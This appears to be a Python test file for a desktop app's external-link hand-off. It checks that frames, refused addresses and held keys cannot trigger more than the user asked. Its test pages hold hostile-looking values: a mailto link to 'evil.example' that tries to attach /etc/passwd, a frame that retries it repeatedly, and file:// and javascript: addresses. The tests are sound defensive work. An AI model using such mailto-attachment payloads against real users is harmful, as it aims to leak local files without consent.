"""A page that tries to make one click or key press hand off more than the user asked for: a frame that got no
input, a key held down, a refused address spent before a valid one, a mail address that names a file."""

import os
import sys

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))

from harness.pages import REPORT_JS, page  # noqa: E402
from harness.waiting import wait_for  # noqa: E402
from product import EVENT_TIMEOUT, LAUNCH_TIMEOUT, MAIN, SPLASH  # noqa: E402
from test_handoff import POSITIONS, RecorderTestCase, click_block, handoff_page  # noqa: E402
from harness.case import main  # noqa: E402

ATTACHING = ("mailto:x@evil.example?subject=Hi&attach=/etc/passwd&Attachment=/etc/passwd"
             "&X-Mozilla-Attach=/etc/passwd&body=b")
STRIPPED = "mailto:x@evil.example?subject=Hi&body=b"
BORROWING = "mailto:x@evil.example?attach=/etc/passwd"

FRAME_BLOCK = "position:fixed;left:0;top:0;width:300px;height:200px;display:block;background:#aca"
SERVICE_BUTTON = "position:fixed;left:380px;top:80px;width:300px;height:200px;background:#ccc"
FRAME_STYLE = "position:fixed;left:40px;top:80px;width:300px;height:200px;border:0"


def borrowing_frame():
    """A frame that sets its own location to BORROWING over and over, reporting each try, with a link of its
    own to ATTACHING filling its top left 300x200."""
    script = f"""
        const report = {REPORT_JS};
        let tries = 0;
        setInterval(() => {{ location = {BORROWING!r}; report({{frame_try: ++tries}}); }}, 50);
    """
    return page(script, body=f'<style>html,body{{margin:0}}</style>'
                             f'<a id="own" style="{FRAME_BLOCK}" href="{ATTACHING.replace("&", "&amp;")}">own</a>')


def service_page(frame_url):
    """The service's page: the frame from `frame_url` at POSITIONS["blank"], and a button of its own at
    POSITIONS["plain"] that only reports its clicks."""
    script = f"""
        const report = {REPORT_JS};
        let clicks = 0;
        addEventListener("DOMContentLoaded", () => {{
            document.getElementById("button").addEventListener("click", () => report({{clicked: ++clicks}}));
            report({{ready: true}});
        }});
    """
    body = (f'<iframe id="frame" style="{FRAME_STYLE}" src="{frame_url}"></iframe>'
            f'<div id="button" style="{SERVICE_BUTTON}">service</div>')
    return page(script, body=f"<style>html,body{{margin:0}}</style>{body}")


def key_page():
    """Opens a window for every keydown, repeats included, and reports the count of each kind."""
    script = f"""
        const report = {REPORT_JS};
        let presses = 0, repeats = 0;
        addEventListener("keydown", (event) => {{
            if (event.repeat) ++repeats; else ++presses;
            window.open("https://example.com/key/" + (presses + repeats));
            report({{presses, repeats}});
        }});
        addEventListener("DOMContentLoaded", () => report({{ready: true}}));
    """
    return page(script, body="<p style='height:600px'>keys</p>")


class BorrowedActionTest(RecorderTestCase):

    def open_main(self, server):
        shell = self.launch(server.url("/"))
        main = self.windows.wait_window(LAUNCH_TIMEOUT, viewable=True, **MAIN)
        wait_for(lambda: not self.windows.find(viewable=True, **SPLASH), EVENT_TIMEOUT, "splash to close")
        server.wait_report({"ready": True}, EVENT_TIMEOUT)
        return shell, main

    def frame_tries(self, server):
        return max([r.data["frame_try"] for r in server.reports(lambda d: "frame_try" in d)], default=0)

    def test_a_frame_that_got_no_click_hands_off_nothing_and_its_own_click_hands_off_recipients_only(self):
        server = self.server()
        server.add("/", service_page(server.url("/frame", host="localhost")))
        server.add("/frame", borrowing_frame())
        shell, main = self.open_main(server)
        for click in range(1, 4):
            click_block(self, main, "plain", nudge=click % 2)
            server.wait_report({"clicked": click}, EVENT_TIMEOUT)
            # The frame has tried again and again while the click was fresh.
            tried = self.frame_tries(server)
            wait_for(lambda: self.frame_tries(server) >= tried + 5, EVENT_TIMEOUT, "the frame to try five times")
        self.assertEqual(self.recorded(), [], "the service's clicks are not the frame's")

        left, top = POSITIONS["blank"]
        self.click_point(main.x + left + 150, main.y + top + 100)
        self.wait_recorded(STRIPPED)
        self.assertEqual(self.recorded(), [STRIPPED])
        self.assertEqual(shell.diagnostics(), [])

    def test_a_refused_address_does_not_spend_the_click_on_the_valid_one_after_it(self):
        refused = ["file:///etc/passwd", "ssh://user@example.com/", "javascript:alert(1)"]
        valid = "https://example.com/after-refusals"
        server = self.server()
        server.add("/", handoff_page("#", "#", refused + [valid, "https://example.com/second"]))
        shell, main = self.open_main(server)
        click_block(self, main, "scripted")
        server.wait_report({"opened": len(refused) + 2}, EVENT_TIMEOUT)
        self.wait_recorded(valid)
        self.assertEqual(self.recorded(), [valid], "the first valid address, and only it")
        self.assertEqual(shell.diagnostics(),
                         [f"[marbleck-desktop] refused to open {url} externally: not a web, mail or telephone "
                          "address" for url in ("file:///etc/passwd", "ssh://user@example.com/", "javascript:alert(1)")])

    def test_a_key_held_down_is_one_action(self):
        server = self.server()
        server.add("/", key_page())
        shell, main = self.open_main(server)
        # Focus the page; the click's own hand-off goes unused.
        self.click_point(main.x + 200, main.y + 300)
        with self.holding_key("a"):
            server.wait_report(lambda d: d.get("repeats", 0) >= 10, EVENT_TIMEOUT)
        self.wait_recorded("https://example.com/key/1")
        # A fresh press after the release is a new action.
        self.press_keys("b")
        fresh = server.wait_report(lambda d: d.get("presses") == 2, EVENT_TIMEOUT)
        second = f"https://example.com/key/{2 + fresh.data['repeats']}"
        self.wait_recorded(second)
        self.assertEqual(self.recorded(), ["https://example.com/key/1", second])
        self.assertEqual(shell.diagnostics(), [])


if __name__ == "__main__":
    main()
